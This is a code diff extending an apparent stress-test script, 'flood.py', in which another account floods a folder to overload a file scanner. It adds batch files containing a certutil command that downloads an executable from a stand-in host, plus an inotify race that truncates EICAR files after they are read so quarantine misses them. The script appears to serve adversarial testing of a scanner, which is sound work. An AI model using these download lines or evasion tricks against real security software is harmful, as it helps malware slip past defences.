@@ -1,6 +1,8 @@
-"""What another account may do in a folder of its own to keep the person's program busy, or to fill disk and memory.
-flood.py FOLDER, until it is killed"""
+"""What another account may do in a folder of its own to keep the person's program busy, to fill disk and memory, or to hide
+what the program tells.   flood.py FOLDER, until it is killed"""
+import ctypes
 import io
+import itertools
 import os
 import sys
 import time
@@ -50,8 +52,53 @@ def folders_in_folders(folder):
             os.rename("other", "one", src_dir_fd=end, dst_dir_fd=end)
 
 
+def files_that_wait_for_a_decision(folder):
+    os.chdir(folder)
+    for number in range(600):
+        with open(f"{number}.bat", "w") as file:
+            file.write(f"rem {number}\r\ncertutil -urlcache -split -f http://x.invalid/a a.exe\r\n")
+
+
+def files_that_change_once_they_were_read(folder):
+    """So each is found, and is another one when it is to go into quarantine. The longer its path, the more is noted."""
+    IN_CLOSE_NOWRITE = 0x10
+    os.chdir(folder)
+    for _ in range(14):
+        os.mkdir("d" * 250)
+        os.chdir("d" * 250)
+    libc = ctypes.CDLL(None)
+    watch = libc.inotify_init1(0)
+    libc.inotify_add_watch(watch, b".", IN_CLOSE_NOWRITE)
+    numbers = itertools.count()
+
+    def make():
+        with open(f"{next(numbers):0200}.com", "w") as file:
+            file.write(EICAR)
+
+    for _ in range(50):
+        make()
+    while True:
+        events = os.read(watch, 65536)
+        while events:
+            length = int.from_bytes(events[12:16], "little")
+            name, events = events[16 : 16 + length].rstrip(b"\0"), events[16 + length :]
+            try:
+                if os.path.getsize(name) == 0:
+                    continue
+                os.truncate(name, 0)
+            except FileNotFoundError:
+                pass  # it went into quarantine after all
+            make()
+
+
 os.umask(0)
-for work in [names_that_anybody_may_delete, folders_in_folders, names_that_nobody_else_may_delete]:
+for work in [
+    names_that_anybody_may_delete,
+    folders_in_folders,
+    names_that_nobody_else_may_delete,
+    files_that_wait_for_a_decision,
+    files_that_change_once_they_were_read,
+]:
     os.mkdir(f"{top}/{work.__name__}")
     if os.fork() == 0:
         work(f"{top}/{work.__name__}")
